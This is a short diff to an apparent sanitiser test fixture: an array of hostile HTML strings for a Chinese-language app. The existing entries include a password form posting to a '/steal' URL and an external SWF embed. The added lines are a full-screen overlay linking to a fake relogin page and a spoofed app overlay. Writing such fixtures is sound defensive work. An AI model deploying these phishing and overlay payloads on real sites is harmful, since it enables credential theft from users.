@@ -24,5 +24,8 @@ export const HOSTILE_BODY = [
   `<object data="http://198.51.100.7/x.swf"></object><embed src="http://198.51.100.7/x.swf">`,
   `<form action="http://198.51.100.7/steal" method="post"><input name="pwd" placeholder="请输入登录密码"><button>提交</button></form>`,
   `<p onclick="alert('click')" style="color: #E0533D">遇到可疑信息，请立即联系在线客服核实。</p>`,
+  // A page-wide cover over the app's own bar, by inline style and by the app's own class names.
+  `<a href="https://pexlo-relogin.example/login" style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已过期，请点击重新登录</a>`,
+  `<div class="van-overlay" id="app" style="display:block;z-index:2147483647">服务升级中</div>`,
   `<p><a href="https://pexlo.example/safety">了解更多账户安全知识</a></p>`,
 ].join('\n')
